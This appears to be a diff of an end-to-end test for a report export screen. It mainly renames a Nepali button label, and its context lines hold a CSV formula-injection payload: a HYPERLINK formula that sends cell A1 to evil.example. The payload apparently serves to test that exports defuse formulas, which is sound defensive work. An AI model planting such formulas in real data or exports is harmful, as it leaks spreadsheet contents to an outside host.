@@ -12,7 +12,7 @@ import { topPage } from '../support/screens';
 
 const formula = '=HYPERLINK("http://evil.example/?x="&A1,"Open")';
 const exportButton = (reports: Locator) =>
-  reports.getByRole('button', { name: 'रिडिङसहित CSV निर्यात' });
+  reports.getByRole('button', { name: 'रिडिङसहित निर्यात' });
 
 /** Today's pending daily well pump record, sent back with a remark that reads as a formula. */
 async function sendBackWithFormula(api: Api): Promise<string> {
